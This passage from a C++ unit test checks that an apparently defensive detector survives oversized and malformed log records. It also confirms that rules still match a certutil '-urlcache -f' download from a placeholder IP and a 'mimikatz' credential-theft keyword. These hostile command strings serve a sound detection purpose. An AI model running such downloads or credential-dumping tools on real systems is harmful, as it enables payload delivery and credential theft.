  records.push_back(messageRecord(bytes(1 << 20)));
  records.push_back(commandRecord(bytes(1 << 20)));
  // A mebibyte of opening brackets followed by a URL just as long: repeats like these can make a
  // backtracking matcher extremely slow.
  records.push_back(
      commandRecord(std::string(1 << 20, '(') + "http://" + std::string(1 << 20, 'a')));
  model::Log numbers = sysmonRecord("10", {});
  // The names are right but the kinds are wrong. The id becomes the number 10 instead of the text
  // "10", so it reads as empty and the process-access detector is not run.
  numbers.RawData->SetInt("event_id", 10);
  numbers.RawData->SetJSON("command_line", nullptr);
  numbers.RawData->SetJSON("targetimage", nlohmann::json::object());
  records.push_back(numbers);
  // There is nothing to compare here: the loop passes if each call returns without a crash or an
  // exception.
  for (model::Log& log : records) {
    det_.Analyze(log);
  }

  // Invalid UTF-8 does not break a pattern that spans it.
  model::Log broken = analyze(commandRecord("CERTUTIL\xFF\xFE -urlcache -f http://203.0.113.5/a"));
  EXPECT_NE(find(broken, "lolbin_abuse"), nullptr);
  // The match lies behind two mebibytes of filler and a cut-off UTF-8 sequence, so the scan has to
  // reach the end of a long text and must not stop at the bad byte.
  model::Log tail = analyze(messageRecord(std::string(2 << 20, 'x') + " \xC3 mimikatz"));
  EXPECT_NE(find(tail, "credential_access"), nullptr);
}

}  // namespace
}  // namespace corvane::ioa
